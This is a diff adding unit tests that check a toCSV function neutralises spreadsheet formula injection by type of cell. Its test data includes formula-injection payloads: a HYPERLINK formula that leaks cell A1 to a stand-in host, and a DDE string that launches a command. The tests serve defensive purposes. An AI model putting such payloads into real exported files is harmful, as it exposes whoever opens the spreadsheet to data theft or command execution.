@@ -16,6 +16,23 @@ describe('toCSV', () => {
     expect(toCSV([], [row])).toBe(expected);
   });
 
+  // A spreadsheet runs a cell that starts with = + - @ (or a tab or CR before one) as a formula.
+  it.each([
+    ['link', '=HYPERLINK("http://x.example/?d="&A1,"Ver")', `"'=HYPERLINK(""http://x.example/?d=""&A1,""Ver"")"`],
+    ['command', "+cmd|' /C calc'!A0", `"'+cmd|' /C calc'!A0"`],
+    ['sum written as text', '-2+3', `"'-2+3"`],
+    ['at sign', '@SUM(A1:A9)', `"'@SUM(A1:A9)"`],
+    ['tab first', '\t=1+1', `"'\t=1+1"`],
+    ['carriage return first', '\r=1+1', `"'\r=1+1"`],
+    ['amount as text', '-12.50', `"'-12.50"`],
+    ['negative number', -12.5, '-12.5'],
+    ['negative whole number', -3n, '-3'],
+    ['sign inside the text', 'Café = 2 + 1', 'Café = 2 + 1'],
+    ['space first', ' =1', ' =1'],
+  ] as const)('neutralises a formula start by type: %s', (_name, cell, expected) => {
+    expect(toCSV([], [[cell, 'x']])).toBe(`${expected},x\r\n`);
+  });
+
   it('writes the header row first and nothing at all for no header and no rows', () => {
     expect(toCSV(['Producto', 'Total'], [['Té', 30], [], ['Agua', 15]])).toBe('Producto,Total\r\nTé,30\r\n\r\nAgua,15\r\n');
     expect(toCSV([], [])).toBe('');
